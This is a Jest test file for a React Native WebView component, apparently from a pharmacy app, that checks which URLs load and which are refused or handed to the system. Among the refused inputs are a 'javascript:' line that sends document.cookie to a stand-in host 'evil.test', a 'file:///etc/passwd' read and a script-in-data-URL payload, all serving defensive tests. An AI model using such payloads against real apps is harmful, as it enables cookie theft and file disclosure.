import { act, render, screen } from '@testing-library/react-native';
import { createRef } from 'react';
import { Linking } from 'react-native';

import type { WebViewHandle } from './types';
import { isWebAddress } from './webAddress';
import { WebView } from './WebView';
import { isWebViewMounted, webViewStandIn } from '../../jest/webViewStandIn';

describe('addresses a web view loads', () => {
  // The scheme must be http or https, in upper or lower case, stand at the very start and be
  // followed by `://`: a leading space, a missing `//` or a longer scheme such as `httpsx` fails.
  // An address without a scheme fails too.
  test.each([
    ['https://farmacia.test/paginas/terminos?actualizar=0.5', true],
    ['http://farmacia.test/paginas/salud', true],
    ['HTTPS://FARMACIA.TEST/', true],
    ['javascript:alert(document.cookie)', false],
    ['JavaScript://%0aalert(1)', false],
    ['file:///data/data/app/shared_prefs.xml', false],
    ['intent://scan/#Intent;scheme=zxing;package=com.google.zxing.client.android;end', false],
    ['data:text/html,<script>alert(1)</script>', false],
    [' https://farmacia.test/', false],
    ['httpsx://farmacia.test/', false],
    ['http+x://farmacia.test/', false],
    ['https:farmacia.test', false],
    ['//farmacia.test/paginas', false],
    ['/paginas/terminos', false],
    ['', false],
  ])('%p: %p', (uri, loads) => {
    expect(isWebAddress(uri)).toBe(loads);
  });
});

describe('the web view', () => {
  let warn: jest.SpyInstance;
  beforeEach(() => {
    warn = jest.spyOn(console, 'warn').mockImplementation(() => undefined);
  });
  afterEach(() => warn.mockRestore());

  test('hands an http address to the platform view and reports its loads and navigations', () => {
    const reports: string[] = [];
    const ref = createRef<WebViewHandle>();
    render(
      <WebView
        ref={ref}
        testID="page"
        source={{ uri: 'https://farmacia.test/a' }}
        injectedJavaScript="window.x = 1; true;"
        onLoad={() => reports.push('load')}
        onLoadEnd={() => reports.push('end')}
        onError={(e) => reports.push(`error ${e.description}`)}
        onNavigationStateChange={(s) => reports.push(`at ${s.url} ${s.canGoBack}`)}
      />,
    );
    const view = webViewStandIn('page');
    expect(view.loads).toEqual(['https://farmacia.test/a']);
    expect(view.props.injectedJavaScript).toBe('window.x = 1; true;');
    act(() => view.navigate('https://farmacia.test/b', true));
    act(() => view.finishLoad());
    act(() => view.failLoad('net::ERR_NAME_NOT_RESOLVED'));
    // A failed load gives `error` and then `end`, without `load`, so `onLoadEnd` runs after both
    // outcomes.
    expect(reports).toEqual([
      'at https://farmacia.test/b true',
      'load',
      'end',
      'error net::ERR_NAME_NOT_RESOLVED',
      'end',
    ]);
    act(() => ref.current?.goBack());
    expect(view.goBack).toHaveBeenCalledTimes(1);
    expect(warn).not.toHaveBeenCalled();
  });

  test('the same address on a new render does not load the page again', () => {
    const { rerender } = render(
      <WebView testID="page" source={{ uri: 'https://farmacia.test/a' }} />,
    );
    // `toBe` compares identity: the caller passes a new `source` object on the second render, but
    // the component keeps its own as long as `uri` is unchanged.
    const first = webViewStandIn('page').props.source;
    rerender(<WebView testID="page" source={{ uri: 'https://farmacia.test/a' }} />);
    expect(webViewStandIn('page').props.source).toBe(first);
    rerender(<WebView testID="page" source={{ uri: 'https://farmacia.test/b' }} />);
    expect(webViewStandIn('page').loads).toEqual([
      'https://farmacia.test/a',
      'https://farmacia.test/b',
    ]);
  });

  // The second column is a piece of the address from before its query, which the log must hold.
  test.each([
    ['javascript:fetch("https://evil.test/?c="+document.cookie)', 'javascript:fetch("https:'],
    ['file:///etc/passwd?email=ana@example.com', 'file:///etc/passwd'],
    ['intent://open#Intent;end', 'intent://open#Intent;end'],
  ])(
    'refuses %p: nothing shows, the refusal is logged without the query and ends as a failed load',
    (uri, logged) => {
      const reports: string[] = [];
      render(
        <WebView
          testID="page"
          source={{ uri }}
          onLoad={() => reports.push('load')}
          onLoadEnd={() => reports.push('end')}
          onError={(e) => reports.push(`error ${e.description}`)}
        />,
      );
      expect(isWebViewMounted('page')).toBe(false);
      expect(screen.queryByTestId('page.native')).toBeNull();
      expect(reports).toEqual(['error refused address', 'end']);
      expect(warn).toHaveBeenCalledTimes(1);
      expect(warn.mock.calls[0][0]).toContain(logged);
      expect(warn.mock.calls[0][0]).not.toContain('ana@example.com');
    },
  );

  test('no address shows nothing, logs nothing and ends as a failed load', () => {
    const reports: string[] = [];
    render(<WebView testID="page" source={{ uri: '' }} onLoadEnd={() => reports.push('end')} />);
    expect(isWebViewMounted('page')).toBe(false);
    expect(reports).toEqual(['end']);
    expect(warn).not.toHaveBeenCalled();
  });

  test('lays the page out at its own width: not zoomed out to fit the view', () => {
    render(<WebView testID="page" source={{ uri: 'https://farmacia.test/a' }} />);
    expect(webViewStandIn('page').props.scalesPageToFit).toBe(false);
  });

  describe('where a page in the view may go', () => {
    let openURL: jest.SpyInstance;
    beforeEach(() => {
      // Clears recorded calls but keeps implementations, so the `warn` spy set by the outer
      // `beforeEach`, which ran first, stays silent.
      jest.clearAllMocks();
      openURL = jest.spyOn(Linking, 'openURL').mockResolvedValue(undefined);
    });
    afterEach(() => openURL.mockRestore());

    test.each([
      ['https://farmacia.test/b', 'load', undefined],
      ['HTTP://farmacia.test/b', 'load', undefined],
      ['about:blank', 'load', undefined],
      ['about:srcdoc', 'load', undefined],
      ['about:config', 'stay', undefined],
      ['mailto:ana@example.com', 'stay', 'mailto:ana@example.com'],
      ['tel:+18095551234', 'stay', 'tel:+18095551234'],
      ['whatsapp://send?phone=1', 'stay', 'whatsapp://send?phone=1'],
      ['intent://scan/#Intent;scheme=zxing;end', 'stay', undefined],
      ['market://details?id=com.example', 'stay', undefined],
      ['sms:+18095551234?body=hola', 'stay', undefined],
      ['file:///etc/passwd', 'stay', undefined],
      ['javascript:alert(1)', 'stay', undefined],
      ['httpsx://farmacia.test/', 'stay', undefined],
      ['telnet://farmacia.test', 'stay', undefined],
      ['mailtox:ana@example.com', 'stay', undefined],
    ])('%p: %p, handed to the system as %p', async (url, verdict, opened) => {
      render(<WebView testID="page" source={{ uri: 'https://farmacia.test/a' }} />);
      expect(webViewStandIn('page').startLoad(url)).toBe(verdict);
      await act(async () => undefined);
      if (opened === undefined) expect(openURL).not.toHaveBeenCalled();
      else expect(openURL).toHaveBeenCalledWith(opened);
    });

    test('a frame inside the page hands nothing to the system', async () => {
      render(<WebView testID="page" source={{ uri: 'https://farmacia.test/a' }} />);
      // The second argument marks the request as coming from a frame below the top one. The same
      // `tel:` address does reach the system in the table above.
      expect(webViewStandIn('page').startLoad('tel:+18095551234', false)).toBe('stay');
      await act(async () => undefined);
      expect(openURL).not.toHaveBeenCalled();
    });
  });

  test('a refused address given after a page was shown takes the page away', () => {
    const { rerender } = render(
      <WebView testID="page" source={{ uri: 'https://farmacia.test/a' }} />,
    );
    // Confirms the page was mounted first, so the last check shows that the new address removed
    // it.
    expect(isWebViewMounted('page')).toBe(true);
    rerender(<WebView testID="page" source={{ uri: 'javascript:alert(1)' }} />);
    expect(isWebViewMounted('page')).toBe(false);
  });
});
